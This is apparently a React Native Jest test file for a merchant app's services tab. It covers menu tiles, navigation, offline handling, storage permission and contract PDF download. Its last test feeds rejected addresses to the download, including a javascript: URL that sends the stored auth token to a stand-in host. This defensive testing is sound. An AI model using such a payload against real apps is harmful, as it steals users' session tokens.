import { act, fireEvent, screen, waitFor } from '@testing-library/react-native';

import { fakeConnection } from '@/platform/connection/fake';
import { settings } from '@/config/settings';
import { fakeFiles, finishSaves } from '@/platform/files/fake';
import { fakeLinks } from '@/platform/links/fake';
import { fakePermissions } from '@/platform/permissions/fake';
import type { StorageOutcome } from '@/platform/permissions/types';
import { closeFailure, OFFLINE_BAR_TEXT } from '@test/failureShown';
import type { Reply } from '@test/fakeServer';
import { currentRouteName, mainStackRoutes } from '@test/renderApp';

import {
  CONTRACT_URL,
  goBackToTabs,
  merchant,
  openServices,
  serverWith,
  tile,
  tileLabels,
} from './Services.testkit';

describe('services tab menu', () => {
  it('draws the tiles in the order of the answer, the disabled ones grey and inert', async () => {
    const server = await openServices(
      serverWith({
        app_2006: {
          status: 200,
          body: { nf: false, cartao_virtual: true, material: true, visita: true },
        },
      }),
    );

    expect(screen.getByText('ESCOLHA O SERVIÇO')).toBeTruthy();
    // The labels follow the order of the keys in the answer: `nf`, `material`, `visita`.
    // `tileLabels` sees just the seven known labels, so `cartao_virtual` adds nothing here.
    expect(tileLabels()).toEqual([
      'Nota fiscal',
      'Solicitação de materiais',
      'Solicitação de visita',
    ]);
    expect(tile('Nota fiscal').props.accessibilityState).toMatchObject({ disabled: true });
    // The visit tile is disabled although `visita` is true. This answer has no `visitante` key,
    // whereas `allServices` carries both and its visit tile can be pressed.
    expect(tile('Solicitação de visita').props.accessibilityState).toMatchObject({
      disabled: true,
    });
    expect(tile('Solicitação de materiais').props.accessibilityState).toMatchObject({
      disabled: false,
    });

    // Pressing the disabled tiles must leave the route alone. The single call to app_2006 also
    // shows that the tab never lost focus, as a return would load the menu again.
    await fireEvent.press(tile('Nota fiscal'));
    await fireEvent.press(tile('Solicitação de visita'));
    expect(currentRouteName()).toBe('Services');
    expect(server.calls('app_2006')).toHaveLength(1);
  });

  it.each<[string, string]>([
    ['Solicitação de materiais', 'Materials'],
    ['DIRF Anual', 'AnnualTax'],
    ['Antecipação Recebíveis', 'AntecipationSelected'],
    ['Nota fiscal', 'ModalDialogNF'],
  ])('"%s" pushes "%s" over the tabs', async (label, route) => {
    await openServices();
    await fireEvent.press(tile(label));
    await waitFor(() => expect(currentRouteName()).toBe(route));
    // The whole stack is compared, so a route pushed twice or one that replaced the tabs would
    // fail.
    expect(mainStackRoutes()).toEqual(['Tabs', route]);
  });

  it('"Solicitação de visita" pushes "Visit"', async () => {
    await openServices();
    // The visit screen may not be registered in this build: then the push is reported as
    // unhandled, which still names the route it asked for.
    const error = jest.spyOn(console, 'error').mockImplementation(() => {});
    await fireEvent.press(tile('Solicitação de visita'));
    await waitFor(() =>
      expect(
        currentRouteName() === 'Visit' ||
          error.mock.calls.some((call) => /PUSH.*"name":"Visit"/.test(String(call[0]))),
      ).toBe(true),
    );
  });

  it('opens the capture-means page of the site', async () => {
    await openServices();
    await fireEvent.press(tile('Meios de captura'));
    // The fake records the address instead of leaving the app, so the tab is still the current
    // route afterwards.
    expect(fakeLinks.opened).toEqual([settings.siteCaptureUrl]);
    // Just the path is matched, which leaves the host to the settings.
    expect(new URL(settings.siteCaptureUrl).pathname).toMatch(
      /\/rede-credenciada\/meios-de-capturas\/$/,
    );
    expect(currentRouteName()).toBe('Services');
  });

  it('loads the menu again on each return to the tab, from a screen or the invoice notice', async () => {
    const server = await openServices();
    // Swapped after the first load, so the two tiles expected below can come from the second
    // answer alone. The menu drawn before had seven.
    server.on('app_2006', { status: 200, body: { nf: true, material: true } });

    await fireEvent.press(tile('Solicitação de materiais'));
    await waitFor(() => expect(currentRouteName()).toBe('Materials'));
    await goBackToTabs();
    await waitFor(() => expect(server.calls('app_2006')).toHaveLength(2));
    expect(await screen.findByRole('button', { name: 'Nota fiscal' })).toBeTruthy();
    expect(tileLabels()).toEqual(['Nota fiscal', 'Solicitação de materiais']);

    await fireEvent.press(tile('Nota fiscal'));
    await fireEvent.press(await screen.findByLabelText('Fechar'));
    await waitFor(() => expect(currentRouteName()).toBe('Services'));
    // Third load: the opening, the return from the materials screen, and the closing of the
    // invoice notice, which is a route over the tabs as well.
    await waitFor(() => expect(server.calls('app_2006')).toHaveLength(3));
  });

  // The second answer is a 203 that lists a single service. The container takes a menu from status
  // 200 alone, so the seven tiles of the first load stay.
  it('keeps the menu shown before when a success comes with another status', async () => {
    const server = await openServices();
    server.on('app_2006', { status: 203, body: { nf: true } });
    await fireEvent.press(tile('Nota fiscal'));
    await fireEvent.press(await screen.findByLabelText('Fechar'));
    await waitFor(() => expect(server.calls('app_2006')).toHaveLength(2));
    // The call is counted before its answer has been handled. Waiting for the spinner to go keeps
    // the next check from passing too early.
    await waitFor(() => expect(screen.queryByTestId('busy.spinner')).toBeNull());
    expect(tileLabels()).toHaveLength(7);
  });

  it.each<[string, Reply, string]>([
    [
      'a refusal',
      { status: 500, body: { resposta: 'Serviços indisponíveis.' } },
      'Serviços indisponíveis.',
    ],
  ])(
    'shows %s in a dialog whose closing does not load the menu again',
    async (_case, reply, text) => {
      const server = await openServices(serverWith({ app_2006: reply }));

      expect(await screen.findByText(text)).toBeTruthy();
      await fireEvent.press(screen.getByText('OK, Entendi!'));
      await waitFor(() => expect(currentRouteName()).toBe('Services'));
      expect(screen.getByText('ESCOLHA O SERVIÇO')).toBeTruthy();
      expect(tileLabels()).toEqual([]);
      expect(server.calls('app_2006')).toHaveLength(1);
    },
  );

  it('leaves no answer to the bar: the menu stays and loads again as the connection comes back, the contract waits for a press', async () => {
    const server = await openServices();
    server.on('app_2506', 'drop');
    await fireEvent.press(tile('Contrato'));
    await closeFailure(OFFLINE_BAR_TEXT);
    expect(fakeFiles.saves).toEqual([]);

    server.on('app_2006', 'drop');
    await fireEvent.press(screen.getByText('Home'));
    await fireEvent.press(screen.getByText('Serviços'));
    await waitFor(() => expect(server.calls('app_2006')).toHaveLength(2));
    await closeFailure(OFFLINE_BAR_TEXT);
    expect(tileLabels()).toHaveLength(7);

    server.on('app_2006', { status: 200, body: { material: true } });
    await act(async () => fakeConnection.setDeviceOnline(true));
    await waitFor(() => expect(tileLabels()).toEqual(['Solicitação de materiais']));
    expect(screen.queryByText(OFFLINE_BAR_TEXT)).toBeNull();
    expect(server.calls('app_2506')).toHaveLength(1);
  });
});

describe('services tab storage permission', () => {
  // Each row gives the outcome of the check, the outcome of the request, the calls expected in
  // order, and whether the greeting shows the name. "blocked" counts differently at each step: at
  // the check the record is read without asking, after a request the greeting stays empty. In the
  // first two rows the request outcome is never used.
  it.each<[string, StorageOutcome, StorageOutcome, string[], boolean]>([
    ['granted at the check', 'granted', 'granted', ['check'], true],
    ['refused for good at the check', 'blocked', 'granted', ['check'], true],
    ['granted when asked', 'denied', 'granted', ['check', 'request'], true],
    ['still askable after asking', 'denied', 'denied', ['check', 'request', 'settings'], false],
    ['refused for good when asked', 'denied', 'blocked', ['check', 'request'], false],
  ])(
    '%s: the greeting shows the record or stays empty',
    async (_case, checked, answered, calls, greets) => {
      fakePermissions.checkOutcome = checked;
      fakePermissions.requestOutcome = answered;
      const server = await openServices();

      // The full list is compared, so an extra request or a missing trip to the settings fails the
      // row.
      await waitFor(() => expect(fakePermissions.calls).toEqual(calls));
      // A string matches the whole text, so the bare greeting below would not be found if a name
      // followed it.
      if (greets) expect(await screen.findByText(`OLÁ, ${merchant.nome}`)).toBeTruthy();
      else expect(screen.getByText('OLÁ, ')).toBeTruthy();
      // The menu loads whatever the answer.
      expect(server.calls('app_2006')).toHaveLength(1);
      expect(tileLabels()).toHaveLength(7);
    },
  );

  // The request is refused, so a tab that asked on each focus would add a second "check" after the
  // notice closes. The list must still hold the first pair alone.
  it('asks once while the tab lives, not on each return', async () => {
    fakePermissions.checkOutcome = 'denied';
    fakePermissions.requestOutcome = 'blocked';
    await openServices();
    await fireEvent.press(tile('Nota fiscal'));
    await fireEvent.press(await screen.findByLabelText('Fechar'));
    await waitFor(() => expect(currentRouteName()).toBe('Services'));
    expect(fakePermissions.calls).toEqual(['check', 'request']);
  });
});

describe('contract download', () => {
  it('saves the contract address under its fixed name and shows the file', async () => {
    const server = await openServices();
    await fireEvent.press(tile('Contrato'));

    await waitFor(() => expect(fakeFiles.shown).toHaveLength(1));
    expect(server.calls('app_2506')).toHaveLength(1);
    // The address ends in `abc.pdf`, yet the file is saved as `contrato_rede_lumeva.pdf`: the name
    // comes from the app and not from the address.
    expect(fakeFiles.saves).toEqual([
      {
        kind: 'url',
        source: CONTRACT_URL,
        name: 'contrato_rede_lumeva.pdf',
        mimeType: 'application/pdf',
      },
    ]);
    expect(fakeFiles.shown[0]).toEqual({
      name: 'contrato_rede_lumeva.pdf',
      mimeType: 'application/pdf',
      location: '/storage/emulated/0/Download/contrato_rede_lumeva.pdf',
    });
  });

  it('ignores a press while the contract is saving, and takes one again afterwards', async () => {
    // Keeps the save pending until `finishSaves` is called, which leaves time for a second press
    // in between.
    fakeFiles.holdSaves = true;
    const server = await openServices();
    await fireEvent.press(tile('Contrato'));
    await waitFor(() => expect(fakeFiles.saves).toHaveLength(1));
    // The spinner covers the request for the address, not the save. Once it is gone, the tile can
    // be pressed while the file is still being written, and the single-flight guard in the
    // container is what drops that press.
    await waitFor(() => expect(screen.queryByTestId('busy.spinner')).toBeNull());

    await fireEvent.press(tile('Contrato'));
    expect(server.calls('app_2506')).toHaveLength(1);
    expect(fakeFiles.saves).toHaveLength(1);

    finishSaves();
    await waitFor(() => expect(fakeFiles.shown).toHaveLength(1));
    // Lifted before the next press, so the second save ends by itself. Both counters then reach
    // two: one request and one shown file for each accepted press.
    fakeFiles.holdSaves = false;
    await fireEvent.press(tile('Contrato'));
    await waitFor(() => expect(fakeFiles.shown).toHaveLength(2));
    expect(server.calls('app_2506')).toHaveLength(2);
  });

  it('shows how much of the contract has come in while it is saved, where the platform tells', async () => {
    fakeFiles.holdSaves = true;
    fakeFiles.transfer = [
      { loaded: 0, total: 0 },
      { loaded: 45_000, total: 100_000 },
    ];
    await openServices();
    await fireEvent.press(tile('Contrato'));

    const line = await screen.findByText('Baixando contrato… 45%');
    expect(line.props).toMatchObject({ role: 'progressbar', 'aria-valuenow': 45 });
    // The menu stays usable under it.
    expect(tile('Contrato')).toBeTruthy();
    finishSaves();
    await waitFor(() => expect(fakeFiles.shown).toHaveLength(1));
    expect(screen.queryByTestId('transfer.progress')).toBeNull();
  });

  it.each<[string, Reply, boolean, string]>([
    [
      'a failed transfer',
      { status: 200, body: { url: CONTRACT_URL } },
      true,
      'Não foi possível salvar o arquivo.',
    ],
    [
      'an answer without address',
      { status: 200, body: { url: null } },
      false,
      'Não foi possível salvar o arquivo.',
    ],
    [
      'a refused address',
      { status: 404, body: { resposta: 'Contrato não encontrado.' } },
      false,
      'Contrato não encontrado.',
    ],
  ])('says so after %s and shows nothing', async (_case, reply, saves, text) => {
    fakeFiles.shouldFail = true;
    const server = await openServices(serverWith({ app_2506: reply }));
    await fireEvent.press(tile('Contrato'));

    expect(await screen.findByText(text)).toBeTruthy();
    expect(fakeFiles.saves).toHaveLength(saves ? 1 : 0);
    expect(fakeFiles.shown).toEqual([]);
    await fireEvent.press(screen.getByText('OK, Entendi!'));
    await waitFor(() => expect(currentRouteName()).toBe('Services'));
    // Only the menu's own failure keeps the tab from loading it again on the way back.
    await waitFor(() => expect(server.calls('app_2006')).toHaveLength(2));
  });

  // None of these is a full web address. Some have another scheme, one of them with leading spaces
  // and mixed case, and the last two have no scheme at all. `%j` prints the address as JSON, so
  // the spaces stay visible in the test name.
  it.each([
    "javascript:fetch('https://fora.example/?t='+localStorage.getItem('@LumevaStore:token'))",
    '  JavaScript:alert(1)',
    'data:application/pdf;base64,JVBERi0xLjQ=',
    'file:///sdcard/Download/contrato_rede_lumeva.pdf',
    '//fora.example/contrato.pdf',
    '/contratos/abc.pdf',
  ])('fetches nothing from the address %j, says so and takes the tile again', async (url) => {
    const server = await openServices(serverWith({ app_2506: { status: 200, body: { url } } }));
    await fireEvent.press(tile('Contrato'));

    expect(await screen.findByText('Não foi possível salvar o arquivo.')).toBeTruthy();
    expect(fakeFiles.saves).toEqual([]);
    // The file store lists a refused address apart from the saves, exactly as the server sent it,
    // leading spaces included.
    expect(fakeFiles.refused.map((save) => save.source)).toEqual([url]);
    expect(fakeLinks.opened).toEqual([]);
    await fireEvent.press(screen.getByText('OK, Entendi!'));
    await waitFor(() => expect(currentRouteName()).toBe('Services'));

    // A refusal ends the flight like a finished save does, so the next press asks for the address
    // again and gets the same dialog.
    await fireEvent.press(tile('Contrato'));
    await waitFor(() => expect(server.calls('app_2506')).toHaveLength(2));
    expect(await screen.findByText('Não foi possível salvar o arquivo.')).toBeTruthy();
  });
});
